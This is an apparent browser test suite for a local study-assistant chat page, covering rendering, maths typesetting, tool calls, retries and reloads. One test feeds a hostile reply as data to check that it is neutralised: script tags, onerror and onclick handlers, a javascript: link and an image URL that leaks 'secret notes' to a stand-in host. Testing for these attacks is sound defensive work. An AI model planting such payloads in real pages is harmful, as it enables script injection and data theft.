// The study page in a real browser, against the real program and the fake model server.

import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { FREEZING_REPLIES } from './freezing_replies.mjs';
import { PAGE_URL, Stack } from './harness.mjs';

// A reply with everything a study answer is made of. The maths holds the characters that
// Markdown would otherwise eat (_ * \\), and the prices are lone dollars, not maths.
const RICH_REPLY = String.raw`## Gradient descent in a nutshell

We minimise a loss $L(\theta)$ by stepping against its gradient:

$$\theta_{t+1} = \theta_t - \eta \, \nabla_\theta L(\theta_t)$$

For the mean squared error $L = \frac{1}{n}\sum_{i=1}^{n} (y_i - \hat y_i)^2$ each step is cheap. An hour of GPU time costs about $5 and a laptop $0 extra.

` + '```python' + String.raw`
import numpy as np

def gradient_descent(X, y, lr=0.1, steps=100):
    """Fit y = X @ w by least squares."""
    w = np.zeros(X.shape[1])
    for _ in range(steps):
        grad = 2 / len(y) * X.T @ (X @ w - y)
        w -= lr * grad
    return w
` + '```' + String.raw`

| Learning rate \(\eta\) | Steps to converge | Remark |
|---|---:|---|
| 0.01 | 1,240 | slow but safe |
| 0.1 | 118 | a good default |
| 1.5 | – | diverges once \(\eta > 2/\lambda_{\max}\) |

The largest curvature is \[\lambda_{\max} = \max_{\|v\|=1} v^\top H v\] and the Hessian of two weights is $H = \begin{pmatrix} a_1 * b_1 & c \\ c & a_2 * b_2 \end{pmatrix}$.

- **Too small**: progress crawls.
- **Too large**: the steps overshoot (` + '`lr=1.5`' + ').\n';

const RICH_MATH = [
  String.raw`L(\theta)`,
  String.raw`\theta_{t+1} = \theta_t - \eta \, \nabla_\theta L(\theta_t)`,
  String.raw`L = \frac{1}{n}\sum_{i=1}^{n} (y_i - \hat y_i)^2`,
  String.raw`\eta`,
  String.raw`\eta > 2/\lambda_{\max}`,
  String.raw`\lambda_{\max} = \max_{\|v\|=1} v^\top H v`,
  String.raw`H = \begin{pmatrix} a_1 * b_1 & c \\ c & a_2 * b_2 \end{pmatrix}`,
];

const saveCall = (id, args) => ({
  id, type: 'function', function: { name: 'save_note_to_disk', arguments: JSON.stringify(args) },
});

// The TeX sources KaTeX typeset in an element, in document order.
const typesetSources = (locator) => locator.locator('annotation[encoding="application/x-tex"]')
  .allTextContents().then((texts) => texts.map((t) => t.trim()));

// Markdown and the math spans the program's renderer writes for it; the page must typeset
// exactly those (tests/unit/render_math_cases_test.cpp checks the renderer against the same).
const MATH_CASES = JSON.parse(fs.readFileSync(
  new URL('../data/math_cases.json', import.meta.url), 'utf8'));


let stack;
before(async () => { stack = await Stack.start(); });
after(async () => { await stack?.stop(); });

describe('the study page', () => {
  test('Enter sends, the message shows at once, the turn is timed and the reply rendered',
    async () => {
      const tab = await stack.openPage();
      const { page } = tab;
      await stack.script({ content: '**Momentum** is\n\n- mass times velocity\n- conserved',
        hold: 'momentum' });
      const box = page.locator('#message');
      await box.press('Enter'); // an empty box sends nothing
      await box.fill('  What is momentum?');
      await box.press('Shift+Enter');
      await box.pressSequentially('Short answer please.  ');
      assert.equal(await box.inputValue(), '  What is momentum?\nShort answer please.  ');
      await box.press('Enter');

      const user = tab.entries('user');
      await user.first().waitFor();
      assert.equal(await user.count(), 1);
      assert.equal(await user.locator('.user-text').textContent(),
        'What is momentum?\nShort answer please.');
      assert.equal(await box.inputValue(), '');
      await page.locator('#status.running').waitFor();
      assert.ok(await page.locator('#send').isDisabled());
      await page.waitForFunction(
        () => /^[1-9] s$/.test(document.querySelector('#elapsed').textContent));
      assert.ok(await page.locator('#status.running').isVisible(), 'still waiting for the model');
      await stack.release('momentum');
      await tab.waitForAnswer(1);

      const reply = tab.lastReply();
      assert.equal(await reply.locator('.reply-body strong').textContent(), 'Momentum');
      assert.deepEqual(await reply.locator('.reply-body li').allTextContents(),
        ['mass times velocity', 'conserved']);
      assert.ok(await page.locator('#send').isEnabled());
      assert.ok(await page.locator('#welcome').isHidden());
      const sent = await stack.lastModelMessages();
      assert.equal(sent.at(-1).content, 'What is momentum?\nShort answer please.');
      const size = sent.reduce((sum, m) => sum + [...(m.content ?? '')].length, 0)
        + [...'**Momentum** is\n\n- mass times velocity\n- conserved'].length;
      // No window and no count from the server: the characters estimated as tokens.
      assert.equal(await page.locator('#meter').textContent(),
        `about ${Math.ceil(size / 3.5).toLocaleString('en-US')} tokens in this conversation`);

      await reply.getByRole('button', { name: 'Copy reply 1 as Markdown' }).click();
      assert.equal(await page.evaluate(() => navigator.clipboard.readText()),
        '**Momentum** is\n\n- mass times velocity\n- conserved');
      await tab.assertClean();
      await tab.close();
    });

  test('markup in a reply shows as text and runs nothing; images from elsewhere stay unloaded',
    async () => {
      const tab = await stack.openPage();
      const { page } = tab;
      const hostile = 'Look: <script>window.__injected = 1</script> and '
        + '<img src="nothing.png" onerror="window.__injected = 2"> and '
        + '<a onclick="window.__injected = 3">a link</a>\n\n'
        + '![diagram](http://127.0.0.1:9/leak?q=secret+notes) '
        + '[notes](javascript:window.__injected=4)';
      await stack.script({ content: hostile });
      await tab.send('Show me something');
      const body = tab.lastReply().locator('.reply-body');
      assert.match(await body.textContent(), /<script>window\.__injected = 1<\/script>/);
      assert.equal(await body.locator('script').count(), 0);
      assert.equal(await body.locator('[onerror], [onclick]').count(), 0);
      assert.equal(await body.locator('a', { hasText: 'notes' }).getAttribute('href'), null);
      assert.equal(await body.locator('.blocked-image').textContent(), 'Image not loaded: diagram');
      await body.locator('a', { hasText: 'a link' }).click();
      await page.waitForTimeout(300);
      assert.equal(await page.evaluate(() => window.__injected), undefined);

      // The security policy stops what the page itself might miss.
      await page.evaluate(() => { new Image().src = 'http://127.0.0.1:9/leak?q=2'; });
      await page.waitForFunction(() => window.__violations.length > 0);
      const policy = (await page.request.get(PAGE_URL)).headers()['content-security-policy'] ?? '';
      assert.match(policy, /img-src 'self' data:/);
      await tab.assertClean({ provoked: ['http://127.0.0.1:9/leak?q=2'] });
      await tab.close();
    });

  test('code, a table and maths: highlighted, typeset, lone dollars left alone; screenshots',
    async () => {
      const shots = [['light', 1100, 1500], ['dark', 1100, 1500], ['light', 360, 780]];
      fs.mkdirSync(stack.screenshotDir, { recursive: true });
      for (const [colorScheme, width, height] of shots) {
        const tab = await stack.openPage({ colorScheme, width, height });
        const { page } = tab;
        await stack.script({ content: RICH_REPLY });
        await tab.send('Explain gradient descent with code, a table and the maths');
        const reply = tab.lastReply();
        await page.screenshot({
          path: path.join(stack.screenshotDir, `conversation-${colorScheme}-${width}.png`),
        });
        if (width === 1100 && colorScheme === 'light') {
          const code = reply.locator('.code-block');
          assert.equal(await code.count(), 1);
          assert.ok(await code.locator('code.hljs .hljs-keyword').count() >= 3);
          assert.equal(await code.locator('.code-language').textContent(), 'python');
          await code.getByRole('button', { name: 'Copy' }).click();
          assert.match(await page.evaluate(() => navigator.clipboard.readText()),
            /^import numpy as np\n\ndef gradient_descent/);

          assert.deepEqual(await typesetSources(reply), RICH_MATH);
          assert.equal(await reply.locator('.math-display').count(), 2);
          assert.equal(await reply.locator('.katex-error').count(), 0);
          assert.equal(await reply.locator('th').count(), 3);
          assert.equal(await reply.locator('td').count(), 9);
          const prices = reply.locator('p', { hasText: 'costs about' });
          assert.match(await prices.textContent(), /costs about \$5 and a laptop \$0 extra\./);
        } else {
          assert.equal(await reply.locator('.katex').count(), RICH_MATH.length);
        }
        assert.ok(await page.evaluate(() => document.documentElement.scrollWidth) <= width);
        await tab.assertClean();
        await tab.close();
      }
    });

  test('a fence names its block\'s language: labelled and highlighted so, also after a reload',
    async () => {
      const tab = await stack.openPage();
      const { page } = tab;
      // Too short for highlight.js to tell Python by itself; a name it does not know is shown
      // and the block detected; a block without a name is detected.
      const fence = (info, code) => `\`\`\`${info}\n${code}\n\`\`\``;
      await stack.script({
        content: [fence('python', 'x = 1\nprint(x)'), fence('nosuchlang', 'a = b'),
          fence('', 'plain words here')].join('\n\nand\n\n'),
      });
      await tab.send('Three code blocks, please');
      const labels = () => tab.lastReply().locator('.code-language').allTextContents();
      const python = () => tab.lastReply().locator('.code-block').first();
      assert.deepEqual(await labels(), ['python', 'nosuchlang', 'text']);
      assert.ok(await python().locator('code.hljs .hljs-number').count() >= 1);
      // Nothing of the name is in the reply's HTML.
      assert.equal(await tab.lastReply().locator('code[class*="python"]').count(), 0);
      await tab.reload();
      await tab.waitForTypesetting();
      assert.deepEqual(await labels(), ['python', 'nosuchlang', 'text']);
      assert.ok(await python().locator('code.hljs .hljs-number').count() >= 1);
      await tab.assertClean();
      await tab.close();
    });

  test('load context reports what it found, and the model then receives the files', async () => {
    const tab = await stack.openPage();
    const { page } = tab;
    const notices = page.locator('#conversation .entry.notice');
    await page.getByRole('button', { name: 'Load context' }).click();
    await notices.first().waitFor();
    assert.equal(await notices.first().textContent(),
      `No markdown files found in ${stack.contextDir}.`);

    const meterBefore = await page.locator('#meter').textContent();
    fs.writeFileSync(path.join(stack.contextDir, 'optics.md'), '# Optics\nn1 sin a = n2 sin b\n');
    await page.getByRole('button', { name: 'Load context' }).click();
    await notices.nth(1).waitFor();
    assert.equal(await notices.nth(1).textContent(), 'Context loaded successfully.');
    await page.waitForFunction((old) => document.querySelector('#meter').textContent !== old,
      meterBefore);

    await tab.send('What does my file say?');
    const sent = await stack.lastModelMessages();
    assert.match(sent[1].content,
      /^Here is my reference context for our session:\n\n--- FILE: optics\.md ---\n# Optics\n/);
    fs.rmSync(path.join(stack.contextDir, 'optics.md'));
    await tab.assertClean();
    await tab.close();
  });

  test('tool calls show "Saved: <path>" or their error under the reply', async () => {
    const tab = await stack.openPage();
    await stack.script(
      { content: null, tool_calls: [saveCall('call_1', { content: 'F = m a',
        filename: 'newtons-laws.md', folder: 'Physics', tags: ['mechanics', 'forces'] })] },
      { content: null, tool_calls: [saveCall('call_2', { content: 'x', filename: 'broken.md',
        folder: 'Physics', tags: 5 })] },
      { content: 'I saved your note on **Newton**.' },
    );
    await tab.send('Please save a note on Newton\'s laws');
    const reply = tab.lastReply();
    assert.equal((await reply.locator('.reply-body').textContent()).trim(),
      'I saved your note on Newton.');
    const saved = path.join(stack.knowledgeBase, 'Physics', 'newtons-laws.md');
    assert.deepEqual(await reply.locator('.tool-ok').allTextContents(), [`Saved: ${saved}`]);
    assert.ok(fs.readFileSync(saved, 'utf8').includes('F = m a'));
    const failed = await reply.locator('.tool-error').allTextContents();
    assert.equal(failed.length, 1);
    assert.match(failed[0], /^Error saving file: /);
    await tab.assertClean();
    await tab.close();
  });

  test('with the model server down the error and banner show; Retry sends again once it is back',
    async () => {
      const tab = await stack.openPage();
      const { page } = tab;
      const error = tab.entries('error').last();
      const banner = page.locator('#model-banner');
      // The banner goes as soon as the page sees the server back: it is looked at while down.
      await stack.withModelDown(async () => {
        await tab.send('Are you there?');
        assert.match(await error.locator('.error-text').textContent(),
          /^Agent error: .*cannot reach the model server/);
        assert.ok(await banner.isVisible());
        // Both names come from GET /api/model.
        const bannerText = await banner.innerText();
        assert.ok(bannerText.includes('model server at http://127.0.0.1:1234/v1 that serves the '
          + 'model nvidia/nemotron-3-nano-4b (for example'), bannerText);
        assert.match(bannerText, /server\), then press Retry\./, 'the failed message offers Retry');
      });
      const retry = error.getByRole('button', { name: 'Retry' });
      assert.match(await retry.getAttribute('title'), /in place of the failed one/);

      await retry.click();
      // The reply takes the failed turn's place.
      await page.locator('.entry.assistant', { hasText: 'You said: Are you there?' }).waitFor();
      await tab.waitForAnswer(1);
      assert.equal((await tab.lastReply().locator('.reply-body').textContent()).trim(),
        'You said: Are you there?');
      assert.ok(await banner.isHidden());
      const users = (await stack.lastModelMessages()).filter((m) => m.role === 'user');
      // The failed message was replaced: the model reads the question once.
      assert.deepEqual(users.map((m) => m.content), ['Are you there?']);
      await tab.assertClean();
      await tab.close();
    });

  test('a reload restores the conversation; a session the program lost starts a new one',
    async () => {
      const tab = await stack.openPage();
      const { page } = tab;
      await stack.script({ content: RICH_REPLY });
      await tab.send('Gradient descent, please');
      await tab.send('And in one sentence?');
      const id = await tab.sessionId();
      const meter = await page.locator('#meter').textContent();
      const before = await page.locator('#conversation').innerText();

      await tab.reload();
      assert.equal(await tab.sessionId(), id);
      assert.equal(await page.locator('#conversation').innerText(), before);
      assert.equal(await page.locator('#meter').textContent(), meter);
      assert.deepEqual(await typesetSources(tab.entries('assistant').first()), RICH_MATH);
      assert.ok(await page.locator('.code-block code.hljs .hljs-keyword').count() >= 3);
      await tab.send('Thanks');
      assert.equal((await stack.lastModelMessages()).filter((m) => m.role === 'user').length, 3);

      // Reloaded while the model has not answered yet: the reloaded page takes the turn up and
      // waits on (live_turn.test.mjs has a reload after the first words); Stop then says that
      // the reply was stopped before it began.
      await stack.script({ content: 'Photosynthesis turns **light** into sugar.',
        hold: 'photosynthesis' });
      await page.locator('#message').fill('Photosynthesis?');
      await page.locator('#message').press('Enter');
      await page.locator('#status.running').waitFor();
      await stack.waitUntilHeld('photosynthesis');
      await tab.reload();
      await page.locator('#status.running').waitFor();
      await page.locator('#stop').click();
      const late = page.locator('.entry.assistant .empty-reply');
      await late.waitFor();
      assert.equal(await late.textContent(), 'Stopped before the answer began.');
      assert.equal(await tab.lastReply().locator('.stopped-mark').textContent(), 'Stopped');
      await page.locator('#status.running').waitFor({ state: 'hidden' });

      const download = page.waitForEvent('download');
      await page.getByRole('button', { name: 'Download as Markdown' }).click();
      const file = fs.readFileSync(await (await download).path(), 'utf8');
      assert.match(file, /^# Study conversation, /);
      const firstTurn = `## You\n\nGradient descent, please\n\n## Assistant\n\n${RICH_REPLY}`;
      assert.ok(file.includes(firstTurn));
      assert.ok(file.endsWith('## You\n\nPhotosynthesis?\n'));
      await stack.release('photosynthesis');
      assert.ok(!file.includes('personal learning assistant'), 'the system prompt is left out');

      await page.evaluate(() => {
        const key = 'study-assistant.conversation';
        const saved = JSON.parse(sessionStorage.getItem(key));
        saved.sessionId = '00000000-0000-4000-8000-000000000000';
        sessionStorage.setItem(key, JSON.stringify(saved));
      });
      await tab.reload();
      assert.notEqual(await tab.sessionId(), '00000000-0000-4000-8000-000000000000');
      assert.match(await page.locator('#conversation').innerText(),
        /^The program no longer knows this conversation/);
      assert.equal(await tab.entries('user').count(), 0);
      await tab.send('Hello again');
      assert.equal((await stack.lastModelMessages()).length, 2);

      const lastId = await tab.sessionId();
      await page.getByRole('button', { name: 'New conversation' }).click();
      await page.waitForFunction((old) => JSON.parse(
        sessionStorage.getItem('study-assistant.conversation')).sessionId !== old, lastId);
      assert.equal(await tab.entries('user').count(), 0);
      assert.ok(await page.locator('#welcome').isVisible());
      assert.equal(await page.locator('#meter').textContent(),
        'about 74 tokens in this conversation');
      await tab.assertClean();
      await tab.close();
    });

  test('maths: the page typesets exactly the spans the renderer wrote, for every case of the table',
    async () => {
      const tab = await stack.openPage();
      for (const { name, markdown, math } of MATH_CASES) {
        await stack.script({ content: markdown });
        await tab.send(`math case: ${name}`);
        const reply = tab.lastReply();
        assert.deepEqual(await typesetSources(reply), math.map((span) => span.tex), name);
        assert.equal(await reply.locator('.math-display').count(),
          math.filter((span) => span.display).length, name);
        assert.equal(await reply.locator('.math-source, .katex-error').count(), 0, name);
      }
      // The renderer's text is shown as it is: three dollars, and dollars the user escaped.
      const texts = await tab.entries('assistant').locator('.reply-body').allTextContents();
      const shown = (name) => texts[MATH_CASES.findIndex((c) => c.name === name)].trim();
      assert.equal(shown('three dollars'), '$$$x$$$');
      assert.equal(shown('escaped dollars'), '$x$');
      assert.equal(shown('prices'), 'costs $5 and $10');
      await tab.assertClean();
      await tab.close();
    });

  test('replies that are slow to typeset leave the page answering, now and after a reload',
    async (t) => {
      const tab = await stack.openPage();
      const { page } = tab;
      for (const [name, content] of FREEZING_REPLIES) {
        await stack.script({ content });
        await tab.resetLongestTask();
        await tab.send(`freezing reply: ${name}`);
        const longest = await tab.longestTask();
        t.diagnostic(`${name}: longest task ${Math.round(longest)} ms`);
      }
      await stack.script({ content: 'Afterwards: $a^2 + b^2 = c^2$ and\n\n```\nprint(1)\n```' });
      await tab.send('And a normal reply?');
      const replies = tab.entries('assistant');
      const [slowBlock, , firstMacro, secondMacro, braces, tooLong] = FREEZING_REPLIES.map(
        (_, i) => replies.nth(i));

      // What was not typeset says so and shows its source.
      assert.equal(await slowBlock.locator('.code-language').textContent(), 'text');
      assert.match(await slowBlock.locator('.code-language').getAttribute('title'),
        /^Not highlighted: longer than 5,000 characters$/);
      assert.match(await slowBlock.locator('.typeset-note').textContent(),
        /^Shown as plain text: 1 code block \(longer than 5,000 characters\)\.$/);
      for (const reply of [firstMacro, secondMacro]) {
        assert.equal(await reply.locator('.katex-error, .math-source').count(), 1);
        assert.match(await reply.locator('.katex-error, .math-source').textContent(), /\\def\\x/);
      }
      assert.equal(await braces.locator('.katex').count()
        + await braces.locator('.math-source, .katex-error').count(), 2);
      assert.equal((await typesetSources(braces)).at(-1), 'y^2');
      assert.match(await tooLong.locator('.math-source').getAttribute('title'),
        /^Shown as TeX: longer than 5,000 characters$/);
      assert.match(await tooLong.locator('.typeset-note').textContent(), /1 formula \(longer/);

      const normal = replies.last();
      assert.deepEqual(await typesetSources(normal), ['a^2 + b^2 = c^2']);
      await tooLong.scrollIntoViewIfNeeded();
      fs.mkdirSync(stack.screenshotDir, { recursive: true });
      await page.screenshot({ path: path.join(stack.screenshotDir, 'shown-as-source-light-1100.png') });

      // The reply's HTML is kept and typeset again after a reload.
      await tab.reload();
      const longest = await tab.longestTask();
      t.diagnostic(`after a reload: longest task ${Math.round(longest)} ms`);
      assert.equal(await replies.count(), FREEZING_REPLIES.length + 1);
      assert.deepEqual(await typesetSources(replies.last()), ['a^2 + b^2 = c^2']);

      // An entry that can no longer be drawn does not keep the ones after it from showing.
      await page.evaluate(() => {
        const key = 'study-assistant.conversation';
        const saved = JSON.parse(sessionStorage.getItem(key));
        saved.entries.splice(1, 0, null);
        sessionStorage.setItem(key, JSON.stringify(saved));
      });
      await tab.reload();
      assert.match(await page.locator('#conversation .entry.notice').first().textContent(),
        /^A part of this conversation could not be shown again/);
      assert.equal(await replies.count(), FREEZING_REPLIES.length + 1);
      assert.deepEqual(await typesetSources(replies.last()), ['a^2 + b^2 = c^2']);
      await tab.assertClean();
      await tab.close();
    });

  test('load context lists what the program skipped; a load that does not answer gives the '
    + 'controls back', async () => {
    const tab = await stack.openPage();
    const { page } = tab;
    // The program's answer as a newer program gives it: the files it skipped, and why.
    await page.route('**/api/context', async (route) => {
      assert.equal(route.request().postDataJSON().list_skipped, true);
      await route.fulfill({ json: { loaded: true, message: 'Context loaded successfully.',
        skipped: [{ path: 'notes/big.md', reason: 'larger than the limit' }] } });
    });
    const button = page.getByRole('button', { name: 'Load context' });
    await button.click();
    const notice = page.locator('#conversation .entry.notice').last();
    await notice.waitFor();
    assert.equal(await notice.locator('.notice-text').textContent(),
      'Context loaded successfully. One file was skipped:');
    assert.deepEqual(await notice.locator('li').allTextContents(),
      ['notes/big.md: larger than the limit']);

    // A program that never answers: after the time limit the page says so and gives the
    // controls back.
    await page.unrouteAll();
    await page.clock.install();
    let held;
    const requested = new Promise((resolve) => { held = resolve; });
    await page.route('**/api/context', (route) => held(route));
    await button.click();
    const route = await requested;
    assert.ok(await button.isDisabled());
    await page.clock.fastForward(61 * 1000);
    const error = tab.entries('error').last();
    await error.waitFor();
    assert.match(await error.textContent(), /did not answer within 60 s/);
    assert.ok(await button.isEnabled());
    assert.ok(await page.locator('#send').isEnabled());
    await route.abort().catch(() => {});
    await tab.assertClean();
    await tab.close();
  });
});
